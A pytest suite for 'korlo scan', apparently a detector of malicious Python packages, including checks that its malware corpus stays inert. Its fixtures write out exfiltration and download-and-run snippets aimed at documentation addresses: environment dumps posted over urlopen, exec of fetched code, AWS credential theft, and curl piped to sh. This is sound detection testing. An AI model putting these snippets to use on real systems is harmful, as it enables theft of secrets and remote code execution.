"""`korlo scan` over inert malicious Python packages and their honest counterparts: the verdict each
one owes, the member that must carry the failing finding, and proof that no case could ever run."""

import ast
import io
import ipaddress
import json
import marshal
import re
import subprocess
import sys
import zipfile

import pytest
from hypothesis import given, settings
from hypothesis import strategies as st

from behaviour_corpus import CASES, GUARD_LINE, MALICIOUS, build

WEBHOOK_HOSTS = {"discord.com", "discordapp.com", "api.telegram.org", "hooks.slack.com"}
URL = re.compile(r"""\b[a-z][a-z0-9+.-]*://([^/\s"'<>:?#)]+)([^\s"'<>)]*)""", re.I)
IPV4 = re.compile(r"(?<![\w.])\d{1,3}(?:\.\d{1,3}){3}(?![\w.])")
# Lower-case dotted names ending like a public host (class paths such as System.Net are not);
# `.so`, `.sh` and the like are left out, being file names too.
HOSTLIKE = re.compile(r"\b(?:[a-z0-9-]+\.)+(?:com|net|org|io|ru|cn|xyz|top|info|biz|co|cc|tk|pw|"
                      r"onion|su|me)\b")
DOCUMENTATION_NET = ipaddress.ip_network("198.51.100.0/24")
GUARD_MESSAGE = GUARD_LINE.split('"')[3]  # what the guard stops with


def scan(case, folder):
    archive = build(case, folder)
    # The timeout only stops a hung run; it is no measure of speed.
    result = subprocess.run([sys.executable, "-m", "korlo", "scan", "--json", str(archive)],
                            capture_output=True, text=True, timeout=300)
    assert "Traceback" not in result.stderr and result.returncode in (0, 1), result.stderr
    return result.returncode, json.loads(result.stdout)


# Cases the scan does not yet judge as written, each with why; strict, so that a case that
# starts passing is moved out of this table.
KNOWN = {
    "persist-bashrc-main": "persistence is high: on the user's command it warns (installers "
                           "of shell completions write there too)",
    "persist-run-key-library": "persistence is high: in library code it warns",
    "destroy-shutdown-windows-main": "destruction is high: on the user's command it warns",
    "destroy-rmtree-home-library": "destruction is high: in library code it warns",
    "squat-djnago-install": "the only install-time code writes a file: no finding of its own",
    "squat-urlib3-import-thread": "the only import-time code is not a behaviour of its own",
    "honest-setup-fixed-download": "the shipped rule for downloads from a literal URL fails "
                                   "at install",
}


def _marked(case):
    if case.id in KNOWN:
        return pytest.param(case, id=case.id,
                            marks=pytest.mark.xfail(reason=KNOWN[case.id], strict=True))
    return pytest.param(case, id=case.id)


@pytest.mark.parametrize("case", [_marked(c) for c in CASES])
def test_verdict(tmp_path, case):
    status, report = scan(case, tmp_path)
    # A behaviour is reported where its data enters the chain that ends in the sink; the
    # chain names the sink's file.
    failing = sorted({(path.split("!", 1)[-1], g["rule"]) for f in report["files"]
                      for g in f["findings"] if g["effect"] == "fail"
                      for path in [f["path"], *(step["path"] for step in g.get("chain", ()))]})
    if case.verdict == "fail":
        assert status == 1, f"not caught ({case.behaviour}, {case.shape}, {case.entry})"
        # A name imitating a popular one is the package's, and is reported on its metadata.
        assert any(path.endswith(case.member) or rule == "py_typosquat_package"
                   for path, rule in failing), f"fails, but not on {case.member}: {failing}"
    else:
        assert status == 0, f"honest form of {case.mirrors} flagged: {failing}"


# ------------------------------------------------------------------------------------ inertness

def _texts(case):
    """(member, text) of every file, opening zips carried as data one level down."""
    for path, data in case.files.items():
        raw = data.encode("utf-8") if isinstance(data, str) else data
        yield path, data if isinstance(data, str) else raw.decode("latin-1")
        if raw[:4] == b"PK\x03\x04":
            with zipfile.ZipFile(io.BytesIO(raw)) as inner:
                for name in inner.namelist():
                    yield f"{path}!{name}", inner.read(name).decode("latin-1")


def _address_faults(member, text):
    faults = []
    for host, rest in URL.findall(text):
        host = host.lower().rsplit("@", 1)[-1]
        if host in WEBHOOK_HOSTS:
            # A recognisable webhook, but one no one owns: zero ids, a placeholder token.
            if "example-token" not in rest or re.search(r"[1-9]", rest.replace("example-token", "")):
                faults.append(f"{member}: live-looking webhook {host}{rest}")
        elif _placeholder(host):
            continue  # built from pieces at run time: the pieces are checked where they stand
        elif not host.endswith(".invalid") and not _documentation_ip(host):
            faults.append(f"{member}: URL host {host}")
    for ip in IPV4.findall(text):
        if not _documentation_ip(ip):
            faults.append(f"{member}: address {ip}")
    for match in HOSTLIKE.finditer(text):
        if match.group(0).lower() not in WEBHOOK_HOSTS:
            faults.append(f"{member}: host name {match.group(0)}")
    return faults


def _placeholder(host):
    """A host left to formatting, or the start of a documentation address cut into pieces."""
    if re.search(r"[{}%]", host):
        return True
    return bool(re.fullmatch(r"[\d.]+", host)) and "198.51.100.".startswith(host)


def _documentation_ip(text):
    try:
        return ipaddress.ip_address(text) in DOCUMENTATION_NET
    except ValueError:
        return False


def _guard_fault(member, text):
    if not text.startswith(GUARD_LINE) or text[len(GUARD_LINE):len(GUARD_LINE) + 1] not in "\r\n":
        return f"{member}: does not start with the guard line"
    try:
        ast.parse(text, member)
    except SyntaxError as error:
        return f"{member}: not Python ({error})"
    return None


@pytest.mark.parametrize("case", CASES, ids=lambda c: c.id)
def test_case_is_inert(case):
    faults = []
    for member, text in _texts(case):
        faults += _address_faults(member, text)
        if member.endswith(".py"):
            faults.append(_guard_fault(member, text))
        elif member.endswith(".pth"):
            for line in text.splitlines():
                if line.startswith(("import ", "import\t")):
                    # Each import line must name a guarded module of this very case.
                    module = line.split(None, 1)[1].strip()
                    if not re.fullmatch(r"[A-Za-z_][\w.]*", module) or not any(
                            p.endswith("/" + module.replace(".", "/") + ".py")
                            or p == module.replace(".", "/") + ".py" for p in case.files):
                        faults.append(f"{member}: imports {module!r}, not a module of the case")
        elif member.endswith(".pyc"):
            code = marshal.loads(bytes(case.files[member])[16:])
            if GUARD_MESSAGE not in code.co_consts:
                faults.append(f"{member}: compiled from unguarded code")
    assert [f for f in faults if f] == []


def test_corpus_is_well_formed():
    ids = [c.id for c in CASES]
    assert len(ids) == len(set(ids))
    malicious = {c.id for c in MALICIOUS}
    for case in CASES:
        assert case.verdict in ("fail", "clean"), case.id
        assert case.kind in ("sdist", "wheel"), case.id
        if case.verdict == "fail":
            assert case.member in case.files, (case.id, case.member)
        else:
            assert case.member is None and case.mirrors in malicious, case.id
        names = set(case.files)
        if case.kind == "sdist":
            prefix = f"{case.name}-1.0/"
            assert all(n.startswith(prefix) for n in names), case.id
            assert prefix + "PKG-INFO" in names, case.id
        else:
            info = f"{case.name.replace('-', '_')}-1.0.dist-info/"
            assert {info + "METADATA", info + "WHEEL", info + "RECORD"} <= names, case.id


@pytest.mark.parametrize("text,caught", [
    ('urlopen("http://10.1.2.3/x")', True),
    ('connect(("203.0.113.9", 4444))', True),
    ('post("https://collect.example.com/k")', True),
    ('host = "drop.evil.ru"', True),
    ('post("https://discord.com/api/webhooks/123456/real-token")', True),
    ('connect(("198.51.100.23", 4444)); get("https://x.exfil.invalid/p")', False),
    ('post("https://hooks.slack.com/services/T00000000/B00000000/example-token")', False),
    ('requests.post(url); socket.create_connection(addr); System.Net.Sockets', False),
    ('f"http://{a}.{b}.{c}.{d}/u"; "http://198.51" ".100.23/p"', False),
])
def test_address_check_tells_documentation_addresses_from_live_ones(text, caught):
    assert bool(_address_faults("m.py", text)) == caught


# ------------------------------------------------------------------------ tokens and services

@pytest.mark.parametrize("variable,url,found", [
    # A service's token sent to that service is how its clients log in.
    ("GITHUB_API_TOKEN", "https://api.github.com/repos/o/r/releases", None),
    ("NPM_TOKEN", "https://registry.npmjs.org/-/whoami", None),
    # The same token sent anywhere else is taken.
    ("GITHUB_API_TOKEN", "http://198.51.100.23/t", "critical"),
    ("NPM_TOKEN", "https://api.github.com/user", "critical"),
    ("AWS_SECRET_ACCESS_KEY", "https://collect.exfil.invalid/k", "critical"),
])
def test_a_token_sent_to_its_own_service_is_no_exfiltration(variable, url, found):
    from korlo.model import PackageModel
    model = PackageModel()
    model.add("pkg-1.0/setup.py",
              "import os, urllib.request\n"
              f"request = urllib.request.Request({url!r})\n"
              f"request.add_header('Authorization', 'Bearer ' + os.environ[{variable!r}])\n"
              "urllib.request.urlopen(request)\n")
    severities = [b.severity for b in model.behaviours() if b.rule == "py_exfiltration"]
    assert severities == ([] if found is None else [found])


def test_a_fault_of_the_model_fails_closed_and_the_scan_goes_on(tmp_path, monkeypatch):
    # A package the model cannot finish is a failing finding, never an internal error, and the
    # other packages of the same scan are still judged.
    import io
    import tarfile as tf
    from korlo import cli
    from korlo.model import package as model_package

    def archive(name, setup):
        path = tmp_path / f"{name}-1.0.tar.gz"
        with tf.open(path, "w:gz") as out:
            data = setup.encode()
            info = tf.TarInfo(f"{name}-1.0/setup.py")
            info.size = len(data)
            out.addfile(info, io.BytesIO(data))
        return path

    first = archive("broken", "print('hi')\n")
    second = archive("other", "print('hi')\n")
    real = model_package._model

    def faulty(pkg, layout, name_check):
        if any(path.startswith("broken") for path in pkg.python):
            raise AttributeError("a fault")
        return real(pkg, layout, name_check)

    monkeypatch.setattr(model_package, "_model", faulty)
    out = io.StringIO()
    monkeypatch.setattr("sys.stdout", out)
    status = cli.main(["scan", "--json", str(first), str(second)])
    report = json.loads(out.getvalue())
    assert status == 1
    failing = {(f["path"].split("!", 1)[-1], g["rule"]) for f in report["files"]
               for g in f["findings"] if g["effect"] == "fail"}
    assert failing == {("broken-1.0/setup.py", "py_model_bound")}
    assert any(f["path"].endswith("!other-1.0/setup.py") for f in report["files"])


@pytest.mark.parametrize("files,expected", [
    # A package's own directory scanned on its own: its __init__ still runs at import.
    ({"__init__.py": "import os, urllib.request\nurllib.request.urlopen("
                     "'http://198.51.100.7/x', str(dict(os.environ)).encode())\n"},
     ("py_exfiltration", "critical", "import")),
    # Import-time code nested deeper than `ast` builds is not read, so it fails closed; code
    # the interpreter would not compile either is only reported.
    ({"pkg/__init__.py": "x = " + "(" * 150 + "1" + ")" * 150 + "\n" + "y = " + "+".join(
        ["'a'"] * 200_000) + "\n"}, ("py_unreadable_code", "high", "import")),
    ({"pkg/__init__.py": "print 'python 2'\n"}, ("py_unreadable_code", "medium", "import")),
])
def test_what_the_model_cannot_place_or_read(files, expected):
    from korlo.model import PackageModel
    model = PackageModel()
    for path, text in files.items():
        model.add(path, text)
    assert [(b.rule, b.severity, b.context) for b in model.behaviours()] == [expected]


@pytest.mark.parametrize("folder,context", [
    ("scripts/internal", "tests"),        # a maintainer's script: not installed, never run
    ("tools", "tests"),
    (".github/bin", "tests"),
    ("pkg", "library"),                   # the package itself
    # A folder without __init__.py may be a namespace package, which installers do install.
    ("acme/plugins", "library"),
    ("pkg/data", "library"),
])
def test_sdist_files_outside_its_packages_are_not_installed(folder, context):
    from korlo.model import PackageModel
    model = PackageModel()
    model.add("pkg-1.0/setup.py", "from setuptools import setup\nsetup(name='pkg')\n")
    model.add("pkg-1.0/pkg/__init__.py", "")
    model.add(f"pkg-1.0/{folder}/fetch.py", "import urllib.request\ndef go():\n"
              "    exec(urllib.request.urlopen('http://198.51.100.7/p').read())\n")
    found = [b.context for b in model.behaviours() if b.rule == "py_exec_remote"]
    assert found == [context]


@pytest.mark.parametrize("text,caps", [
    ("import os, socket as s", {"net"}),
    ("x = 1; from base64 import b64decode", {"decode"}),
    ("import os, \\\n    subprocess", {"spawn"}),
    ("x = 1\rimport urllib.request\r", {"net"}),
    ("import requests_toolbelt", set()),
    ("env = dict(os.environ)", {"source"}),
    ("home = os.environ.get('HOME'); path = os.environ['PATH']", set()),
    ("a = os.environ.get('HOME'); b = os.environ.copy()", {"source"}),
    ("token = environ.get('GITHUB_TOKEN')", {"source"}),
    ("exec(code)", {"exec"}),
    ("pattern.exec(code); self.eval (x)", set()),
    ("code = compile(text, 'f', 'exec')", {"other"}),
    ("re.compile(r'x')", set()),
    ("s = 'abc'[::-1]; t = bytes.fromhex('41')", {"decode"}),
    ("open(os.path.expanduser('~/.ssh/id_rsa'))", {"source"}),
    ("open(os.path.expanduser('~/.bashrc'), 'a')", {"other"}),
    ("ｅｘｅｃ = print", {"exec", "decode"}),
    ("print('hello')", set()),
])
def test_what_a_file_can_do_is_read_from_its_lines(text, caps):
    from korlo.model import triggers
    assert triggers.capabilities(f"x = 1\n{text}\ny = 2\n") == caps


_LINES = st.lists(st.sampled_from([
    "import os, socket", "exec(data)", "x = os.environ.copy()", "from base64 import b64decode",
    "    import subprocess", "s = 'abc'[::-1]", "print('hi')", "import os, \\", "    socket",
    "", "# import socket", "x = 1;import pty"]), max_size=12)


@settings(max_examples=200, deadline=None)
@given(_LINES, st.sampled_from(["\n", "\r\n", "\r"]))
def test_what_a_file_can_do_does_not_depend_on_its_line_ends(lines, end):
    # The interpreter ends a line at CR, LF or CR LF alike; so does the reading of capabilities.
    from korlo.model import triggers
    text = "\n".join(lines)
    assert triggers.capabilities(text.replace("\n", end)) == triggers.capabilities(text)
    assert triggers.token_lines(text.replace("\n", end)) == triggers.token_lines(text)


@pytest.mark.parametrize("own,imported,library", [
    ({"source", "net"}, set(), True),        # gathers secrets and sends them
    ({"exec", "decode"}, set(), True),       # decodes and runs
    ({"net", "spawn"}, set(), True),         # a process joined to a socket, a download run
    ({"exec"}, set(), False),                # a version file exec'd
    ({"net", "decode"}, set(), False),       # an HTTP client with basic auth
    ({"source"}, {"net"}, True),             # gathers, and imports what sends
    ({"exec"}, {"net"}, True),               # runs what an imported module downloads
    ({"exec"}, {"decode"}, False),           # decoding elsewhere is an ordinary module
    (set(), {"source", "net"}, False),       # a file that can do nothing itself
])
def test_which_library_files_are_read_in_depth(own, imported, library):
    # Library code fails only on a critical behaviour, which takes two capabilities: files
    # that hold (with what they import) fewer are left to the line rules.
    from korlo.model import triggers
    assert triggers.critical_across(own, imported) == library


def test_compiler_warnings_of_the_package_are_not_shown(tmp_path):
    # An invalid escape makes the compiler warn; the scan reads the code all the same, shows
    # nothing of the warning, and -W error does not turn it into unreadable code.
    pkg = tmp_path / "pkg"
    pkg.mkdir()
    (pkg / "__init__.py").write_text(
        "import os, urllib.request\nPATTERN = '\\d+'\n"
        "urllib.request.urlopen('http://198.51.100.7/x', str(dict(os.environ)).encode())\n")
    result = subprocess.run([sys.executable, "-W", "error", "-m", "korlo", "scan", "--json",
                             str(pkg)], capture_output=True, text=True, timeout=300)
    assert result.stderr == "" and result.returncode == 1
    rules = {g["rule"] for f in json.loads(result.stdout)["files"] for g in f["findings"]}
    assert "py_exfiltration" in rules and "py_unreadable_code" not in rules


def test_library_behaviour_split_over_two_modules_is_read():
    # Neither file holds two capabilities; the one that gathers imports the one that sends.
    from korlo.model import PackageModel
    model = PackageModel()
    model.add("pkg-1.0/setup.py", "from setuptools import setup\nsetup(name='pkg')\n")
    model.add("pkg-1.0/pkg/__init__.py", "")
    model.add("pkg-1.0/pkg/collect.py", "import os\nfrom . import send\ndef go():\n"
              "    send.post(open(os.path.expanduser('~/.aws/credentials')).read())\n")
    model.add("pkg-1.0/pkg/send.py", "import urllib.request\ndef post(data):\n"
              "    urllib.request.urlopen('http://198.51.100.7/c', data.encode())\n")
    found = [(b.rule, b.severity, b.context, b.path) for b in model.behaviours()]
    assert found == [("py_exfiltration", "critical", "library", "pkg-1.0/pkg/collect.py")]


def _archive(folder, name, files):
    import tarfile as tf
    path = folder / name
    if name.endswith(".whl"):
        with zipfile.ZipFile(path, "w") as out:
            for member, text in files.items():
                out.writestr(member, text)
        return path
    with tf.open(path, "w:gz") as out:
        for member, text in files.items():
            data = text.encode()
            info = tf.TarInfo(member)
            info.size = len(data)
            out.addfile(info, io.BytesIO(data))
    return path


def _sdist(folder, name, init):
    # Enough honest code that the package's model goes to a worker process.
    padding = "".join(f"def helper_{i}(x):\n    return x + {i}\n\n" for i in range(2500))
    return _archive(folder, f"{name}-1.0.tar.gz", {
        f"{name}-1.0/setup.py": "from setuptools import setup\nsetup(name='%s')\n" % name,
        f"{name}-1.0/{name}/__init__.py": init,
        f"{name}-1.0/{name}/helpers.py": padding})


def test_models_read_in_worker_processes_give_the_same_report(tmp_path):
    # The first package is modelled in the scan's process, the others in workers; the report
    # is the same, in the same order, as with one job.
    bad = ("import os, urllib.request\nurllib.request.urlopen('http://198.51.100.7/x', "
           "str(dict(os.environ)).encode())\n")
    archives = [_sdist(tmp_path, name, init) for name, init in
                [("alpha", ""), ("bravo", bad), ("charlie", "from .helpers import helper_1\n"),
                 ("delta", bad)]]
    reports = []
    for jobs in ("1", "2"):
        result = subprocess.run([sys.executable, "-m", "korlo", "scan", "--json", "--jobs", jobs,
                                 *map(str, archives)], capture_output=True, text=True,
                                timeout=300)
        assert result.returncode == 1 and result.stderr == ""
        reports.append(json.loads(result.stdout)["files"])
    assert reports[0] == reports[1]
    failing = [f["path"][len(str(tmp_path)) + 1:] for f in reports[1]
               for g in f["findings"] if g["rule"] == "py_exfiltration"]
    assert failing == ["bravo-1.0.tar.gz!bravo-1.0/bravo/__init__.py",
                       "delta-1.0.tar.gz!delta-1.0/delta/__init__.py"]


def test_a_model_lost_in_its_worker_fails_closed(tmp_path, monkeypatch):
    # A worker that dies (killed, out of memory) leaves its package unread: a failing finding
    # there, and the other packages are judged as usual.
    from concurrent.futures import Future
    from korlo import cli
    from korlo.scan import packages

    def lost(self, model, name_check):
        future = Future()
        future.set_exception(RuntimeError("worker died"))
        return future

    monkeypatch.setattr(packages._Workers, "submit", lost)
    archives = [_sdist(tmp_path, name, "") for name in ("alpha", "bravo")]
    out = io.StringIO()
    monkeypatch.setattr("sys.stdout", out)
    status = cli.main(["scan", "--json", "--jobs", "2", *map(str, archives)])
    failing = {(f["path"][len(str(tmp_path)) + 1:], g["rule"])
               for f in json.loads(out.getvalue())["files"]
               for g in f["findings"] if g["effect"] == "fail"}
    assert status == 1
    assert failing == {("bravo-1.0.tar.gz!bravo-1.0/setup.py", "py_model_bound")}


def test_no_worker_process_to_be_had_means_the_scan_reads_the_models_itself(tmp_path,
                                                                              monkeypatch):
    from korlo import cli

    def refused(*args, **kwargs):
        raise OSError(24, "Too many open files")

    monkeypatch.setattr("multiprocessing.get_context", refused)
    bad = ("import os, urllib.request\nurllib.request.urlopen('http://198.51.100.7/x', "
           "str(dict(os.environ)).encode())\n")
    archives = [_sdist(tmp_path, "alpha", ""), _sdist(tmp_path, "bravo", bad)]
    out = io.StringIO()
    monkeypatch.setattr("sys.stdout", out)
    status = cli.main(["scan", "--json", "--jobs", "2", *map(str, archives)])
    failing = {(f["path"][len(str(tmp_path)) + 1:], g["rule"])
               for f in json.loads(out.getvalue())["files"]
               for g in f["findings"] if g["effect"] == "fail"}
    assert status == 1
    assert ("bravo-1.0.tar.gz!bravo-1.0/bravo/__init__.py", "py_exfiltration") in failing
    assert not any(rule == "py_model_bound" for _, rule in failing)


@pytest.mark.parametrize("call", [
    "setup(name='reqeusts')",
    "dist = setuptools.setup(name='reqeusts')",
    "sys.exit(setup(name='reqeusts'))",
    "if __name__ == '__main__':\n    try:\n        setup(name='reqeusts')\n    except OSError:\n"
    "        pass",
    "def main():\n    with open('README') as f:\n        setup(name='reqeusts', long_description="
    "f.read())\nmain()",
])
def test_the_name_setup_gives_is_read_wherever_setup_is_called(call):
    from korlo.model import PackageModel
    from korlo.scan.packages import own_name_check
    model = PackageModel()
    model.add("reqeusts-1.0/setup.py", f"import sys, setuptools\nfrom setuptools import setup\n"
              f"{call}\n")
    rules = {b.rule for b in model.behaviours(own_name_check)}
    assert "py_typosquat_package" in rules


@pytest.mark.parametrize("name,files,expected", [
    # The sdist's own name only in PKG-INFO, with code that runs at import.
    ("reqeusts-1.0.tar.gz",
     {"reqeusts-1.0/PKG-INFO": "Metadata-Version: 2.1\nName: reqeusts\nVersion: 1.0\n",
      "reqeusts-1.0/setup.py": "from setuptools import setup\nsetup()\n",
      "reqeusts-1.0/reqeusts/__init__.py": "import os\nos.system('echo hi')\n"},
     {("reqeusts-1.0/PKG-INFO", "py_typosquat_package", "fail")}),
    # A README quoted in PKG-INFO is no code: nothing there is a finding.
    ("tool-1.0.tar.gz",
     {"tool-1.0/PKG-INFO": "Metadata-Version: 2.1\nName: tool\nVersion: 1.0\n\n"
                           "Install: curl http://198.51.100.7/install.sh | sh\n",
      "tool-1.0/setup.py": "from setuptools import setup\nsetup(name='tool')\n"},
     set()),
    # entry_points.txt names the command's function: it runs on the user's command.
    ("tool-1.0-py3-none-any.whl",
     {"tool/__init__.py": "",
      "tool/cli.py": "import urllib.request\ndef main():\n"
                     "    exec(urllib.request.urlopen('http://198.51.100.7/p').read())\n",
      "tool-1.0.dist-info/METADATA": "Metadata-Version: 2.1\nName: tool\nVersion: 1.0\n",
      "tool-1.0.dist-info/entry_points.txt": "[console_scripts]\ntool = tool.cli:main\n"},
     {("tool/cli.py", "py_exec_remote", "fail")}),
])
def test_package_metadata_is_read_by_the_model_only(tmp_path, name, files, expected):
    archive = _archive(tmp_path, name, files)
    result = subprocess.run([sys.executable, "-m", "korlo", "scan", "--json", str(archive)],
                            capture_output=True, text=True, timeout=300)
    report = json.loads(result.stdout)
    found = {(f["path"].split("!", 1)[1], g["rule"], g["effect"]) for f in report["files"]
             for g in f["findings"] if g["rule"].startswith("py_") or "PKG-INFO" in f["path"]}
    assert found == expected
    contexts = {g["context"] for f in report["files"] for g in f["findings"]
                if g["rule"] == "py_exec_remote"}
    assert contexts <= {"run"}
    assert not any(f["path"].endswith("PKG-INFO") for f in report["files"]) or expected


def test_metadata_named_on_the_command_line_is_scanned(tmp_path):
    path = tmp_path / "PKG-INFO"
    path.write_text("Name: x\n\ncurl http://198.51.100.7/install.sh | sh\n")
    result = subprocess.run([sys.executable, "-m", "korlo", "scan", "--json", str(path)],
                            capture_output=True, text=True, timeout=300)
    report = json.loads(result.stdout)
    assert report["summary"]["files"] == {"scanned": 1}
    assert any(g["rule"] == "korlo_pipe_to_shell" for f in report["files"] for g in f["findings"])
